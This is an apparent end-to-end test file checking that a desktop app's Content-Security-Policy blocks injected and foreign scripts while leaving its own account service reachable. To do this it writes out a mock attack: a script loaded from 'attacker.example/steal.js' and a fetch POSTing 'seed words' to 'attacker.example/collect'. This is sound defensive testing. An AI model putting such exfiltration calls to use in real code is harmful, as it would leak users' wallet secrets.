// The window's page under its Content-Security-Policy: should foreign
// markup ever get in, its script does not run, and nothing is sent to a
// site that is not one of the program's services.

import { mkdtemp, rm } from 'node:fs/promises'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, beforeAll, expect, it } from 'vitest'
import { freePort, startDisplay, startProgram, type RunningProgram } from './programWindow'

let work: string
let display: { display: string; stop(): void }
let program: RunningProgram | null = null

beforeAll(async () => {
  work = await mkdtemp(join(tmpdir(), 'nimbara-policy-'))
  display = await startDisplay()
}, 60_000)

afterAll(async () => {
  if (program) {
    program.main.kill('SIGTERM')
    await Promise.race([program.exited, new Promise((done) => setTimeout(done, 10_000))])
    await program.browser.close().catch(() => {})
  }
  display?.stop()
  if (work) await rm(work, { recursive: true, force: true })
})

it('refuses an injected script, a foreign script and a foreign connection, and keeps the services reachable', async () => {
  program = await startProgram({ work, display: display.display, port: await freePort() })
  const page = program.page
  await page.waitForFunction(() => location.hash.startsWith('#/auth/login'), undefined, { timeout: 90_000 })
  const outcome = await page.evaluate(async (accountService) => {
    const inline = document.createElement('script')
    inline.textContent = 'window.__injected = true'
    document.head.appendChild(inline)
    const foreign = document.createElement('script')
    foreign.src = 'https://attacker.example/steal.js'
    document.head.appendChild(foreign)
    const sent = await fetch('https://attacker.example/collect', { method: 'POST', body: 'seed words' }).then(
      () => 'sent',
      () => 'refused',
    )
    const service = await fetch(`${accountService}/api/v1/products/list/`).then((r) => r.status, () => 0)
    await new Promise((done) => setTimeout(done, 300))
    return { injected: (window as { __injected?: boolean }).__injected ?? false, sent, service }
  }, program.settings.accountServiceUrl)
  expect(outcome).toEqual({ injected: false, sent: 'refused', service: 200 })
  const refused = program.policyViolations().join('\n')
  expect(refused).toContain('script-src-elem refused kInlineViolation')
  expect(refused).toContain('https://attacker.example/steal.js')
  expect(refused).toContain('https://attacker.example/collect')
  await page.close()
  expect(await program.exited).toBe(0)
  await program.browser.close().catch(() => {})
  program = null
}, 180_000)
